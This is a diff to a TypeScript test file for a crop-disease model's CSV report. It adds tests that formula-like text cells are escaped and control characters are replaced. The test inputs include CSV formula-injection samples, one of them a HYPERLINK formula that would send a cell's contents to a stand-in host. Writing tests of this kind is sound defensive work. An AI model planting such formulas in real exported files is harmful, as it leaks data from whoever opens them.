@@ -4,7 +4,11 @@ import { PowderyMildew } from '../powdery-mildew/powdery-mildew';
 import { createSeededSource } from '../stats/random';
 import { mean, quantileSorted } from '../stats/reference-statistics';
 import { defaultScenario, seedLookups } from '../testing/model-fixtures';
-import { DEFAULT_CSV_HEAD, readCsvWithPython } from '../testing/report-fixtures';
+import {
+  DEFAULT_CSV_HEAD,
+  readCsvWithPython,
+  readCsvWithSpreadsheet,
+} from '../testing/report-fixtures';
 import { buildCsvReport, type CsvReportInput } from './csv-report';
 import { csvField } from './csv-field';
 
@@ -94,6 +98,27 @@ describe('buildCsvReport', () => {
   });
 });
 
+describe('buildCsvReport in a spreadsheet', () => {
+  it('opens every free-text cell that looks like a formula as text, and the figures as numbers', () => {
+    const scenario = defaultScenario();
+    scenario.cropGrowthStageText = '@SUM(1+1)';
+    scenario.diseaseObservedText = '-2+3';
+    const name = '=HYPERLINK("http://x.example/?"&B8,"Open")';
+    const text = report({ scenario, name, note: '+1+1' });
+    const cells = readCsvWithSpreadsheet(text);
+    const formulas = cells.flat().filter((cell) => cell?.kind === 'formula');
+    expect(formulas, 'cells taken as formulas').toEqual([]);
+    expect(cells[0][0], 'name').toEqual({ kind: 'text', value: name });
+    expect(cells[3][1], 'note').toEqual({ kind: 'text', value: '+1+1' });
+    expect(cells[13][1], 'growth stage').toEqual({ kind: 'text', value: '@SUM(1+1)' });
+    expect(cells[14][1], 'disease observed').toEqual({ kind: 'text', value: '-2+3' });
+    for (let row = 21; row < 30; row++) {
+      const kinds = cells[row].slice(1).map((cell) => cell.kind);
+      expect(kinds, `summary row ${row + 1}`).toEqual(['number', 'number', 'number']);
+    }
+  });
+});
+
 describe('csvField', () => {
   it.each([
     ['plain', 'plain'],
@@ -103,6 +128,18 @@ describe('csvField', () => {
     ['say "x"', '"say ""x"""'],
     ['two\nlines', '"two\nlines"'],
     ['carriage\rreturn', '"carriage\rreturn"'],
+    ['=1+1', "'=1+1"],
+    ['+1+1', "'+1+1"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', '"\'\r=1+1"'],
+    ['=A1,B1', '"\'=A1,B1"'],
+    ['a=1', 'a=1'],
+    ['\u001b[31mred\u001b[0m', '\ufffd[31mred\ufffd[0m'],
+    ['bell\u0007, nul\u0000, csi\u009b', '"bell\ufffd, nul\ufffd, csi\ufffd"'],
+    ['\u0000=1', '\ufffd=1'],
+    ['tab\tkept', 'tab\tkept'],
   ])('%j is written %j', (text, expected) => {
     expect(csvField(text)).toBe(expected);
   });
